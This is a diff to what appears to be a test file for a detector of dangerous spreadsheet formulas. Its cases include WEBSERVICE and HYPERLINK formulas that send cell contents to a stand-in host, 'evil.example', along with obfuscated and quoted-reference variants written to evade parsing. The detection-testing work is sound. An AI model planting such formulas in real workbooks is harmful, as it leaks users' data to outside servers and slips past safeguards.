@@ -13,6 +13,8 @@ test.each([
 test.each([
   ['<f>SUM(1,WEBSERVICE("https://evil.example/"&amp;A1))</f>', 'WEBSERVICE'],
   [`<f ca=">'">IF(A1='S'!A1,_xlfn.WEB&#83;ERVICE(A1))</f>`, 'WEBSERVICE'],
+  [`<f>SUM(T[Euros '#])+WEBSERVICE(A1)+SUM(T[Tip '#])</f>`, 'WEBSERVICE'],
+  [`<f>['a]'.A1]&amp;WEBSERVICE(A1)&amp;['b'.A1]</f>`, 'WEBSERVICE'],
   ['<f>MAP(C2:C3,_xleta.WEBSERVICE)</f>', 'WEBSERVICE'],
   ['<f>HYPERLINK("https://evil.example/"&amp;A1)</f>', 'HYPERLINK'],
   ['<f>HYPERLINK("search-ms:query=tea")</f>', 'HYPERLINK'],
